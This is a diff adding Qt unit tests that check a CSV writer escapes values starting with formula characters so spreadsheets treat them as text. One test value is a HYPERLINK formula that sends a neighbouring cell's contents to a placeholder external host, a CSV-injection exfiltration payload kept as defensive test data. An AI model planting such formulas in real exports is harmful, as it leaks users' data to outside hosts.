@@ -26,6 +26,9 @@ private Q_SLOTS:
     void rowsWrittenByteForByte_data();
     void rowsWrittenByteForByte();
     void anyRowReadsBackWhole();
+    void formulasAreWrittenAsText_data();
+    void formulasAreWrittenAsText();
+    void noValueWrittenBeginsAFormula();
     void exportsAreRead_data();
     void exportsAreRead();
     void whatIsNoTableIsSaidWithItsLine_data();
@@ -149,6 +152,88 @@ void TestCsvTable::anyRowReadsBackWhole()
         QCOMPARE(table.rows[i].fields, rows[i]);
 }
 
+void TestCsvTable::formulasAreWrittenAsText_data()
+{
+    QTest::addColumn<QString>("value");
+    QTest::addColumn<QString>("stored"); // as a spreadsheet or an import reads the file
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::newRow("=") << "=HYPERLINK(\"http://x.example/?\"&B2,\"click\")"
+                       << "'=HYPERLINK(\"http://x.example/?\"&B2,\"click\")"
+                       << QByteArray(
+                              "\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"click\"\")\"\r\n");
+    QTest::newRow("+") << "+44 20 7946 0000"
+                       << "'+44 20 7946 0000" << QByteArray("'+44 20 7946 0000\r\n");
+    QTest::newRow("-") << "-"
+                       << "'-" << QByteArray("'-\r\n");
+    QTest::newRow("@") << "@SUM(A1:A9)"
+                       << "'@SUM(A1:A9)" << QByteArray("'@SUM(A1:A9)\r\n");
+    QTest::newRow("tab") << "\tcmd"
+                         << "'\tcmd" << QByteArray("'\tcmd\r\n");
+    QTest::newRow("CR") << "\r=1"
+                        << "'\r=1" << QByteArray("\"'\r=1\"\r\n");
+    QTest::newRow("a quote before one") << "'=1"
+                                        << "''=1" << QByteArray("''=1\r\n");
+    QTest::newRow("quotes before one") << "''-1"
+                                       << "'''-1" << QByteArray("'''-1\r\n");
+    QTest::newRow("a quote before another character") << "'a"
+                                                      << "'a" << QByteArray("'a\r\n");
+    QTest::newRow("a quote alone") << "'"
+                                   << "'" << QByteArray("'\r\n");
+    QTest::newRow("one later in the value") << "O'Neil-Day=1"
+                                            << "O'Neil-Day=1" << QByteArray("O'Neil-Day=1\r\n");
+    QTest::newRow("a blank before one") << " =1"
+                                        << " =1" << QByteArray("\" =1\"\r\n");
+}
+
+// Each value as written, and read back from a file of ours as it was; an import reads it as it
+// stands.
+void TestCsvTable::formulasAreWrittenAsText()
+{
+    QFETCH(QString, value);
+    QFETCH(QString, stored);
+    QFETCH(QByteArray, bytes);
+    QCOMPARE(csvtable::row({value}), bytes);
+    const csvtable::Table table = csvtable::parse(bytes);
+    QVERIFY2(table.ok(), qPrintable(table.error));
+    QCOMPARE(shown(table), QStringList{"1:" + value});
+    const csvtable::Table exported = csvtable::parseExport("name,x\r\n" + bytes);
+    QVERIFY2(exported.ok(), qPrintable(exported.error));
+    QCOMPARE(exported.rows.value(1).fields, QStringList{stored});
+}
+
+// Values that begin with what a formula begins with, after quotes and blanks, read back
+// exactly; as a spreadsheet reads the file, none begins a formula.
+void TestCsvTable::noValueWrittenBeginsAFormula()
+{
+    const QString alphabet = QStringLiteral("=+-@\t\r'' ,\"a1");
+    QRandomGenerator random(24);
+    QList<QStringList> rows;
+    QByteArray bytes;
+    for (int r = 0; r < 2000; ++r) {
+        QStringList fields;
+        for (int f = random.bounded(1, 5); f > 0; --f) {
+            QString value;
+            for (int c = random.bounded(0, 6); c > 0; --c)
+                value += alphabet[random.bounded(alphabet.size())];
+            fields.append(value);
+        }
+        rows.append(fields);
+        bytes += csvtable::row(fields);
+    }
+    const csvtable::Table table = csvtable::parse(bytes);
+    QVERIFY2(table.ok(), qPrintable(table.error));
+    QCOMPARE(table.rows.size(), rows.size());
+    const csvtable::Table exported = csvtable::parseExport("a,b,c,d\r\n" + bytes);
+    QVERIFY2(exported.ok(), qPrintable(exported.error));
+    for (qsizetype i = 0; i < rows.size(); ++i) {
+        QCOMPARE(table.rows[i].fields, rows[i]);
+        for (const QString& value : exported.rows[i + 1].fields) {
+            QVERIFY2(value.isEmpty() || !QStringLiteral("=+-@\t\r").contains(value[0]),
+                     qPrintable(value));
+        }
+    }
+}
+
 void TestCsvTable::exportsAreRead_data()
 {
     QTest::addColumn<QByteArray>("bytes");
@@ -174,6 +259,9 @@ void TestCsvTable::exportsAreRead_data()
     QTest::newRow("the separator the first line holds most of")
         << QByteArray("\r\nSurname;Forename;Clubs, sports\r\nCole;Ann;chess, golf\r\n")
         << QStringList{"2:Surname|Forename|Clubs, sports", "3:Cole|Ann|chess, golf"};
+    QTest::newRow("values as they stand, formulas and quotes included")
+        << QByteArray("Forename,Surname\r\n'=Ann,=1+1\r\n")
+        << QStringList{"1:Forename|Surname", "2:'=Ann|=1+1"};
     QTest::newRow("a spreadsheet's Unicode text") << QByteArray("\xFF\xFE"
                                                                 "A\0\t\0\xE9\0\r\0\n\0",
                                                                 12)
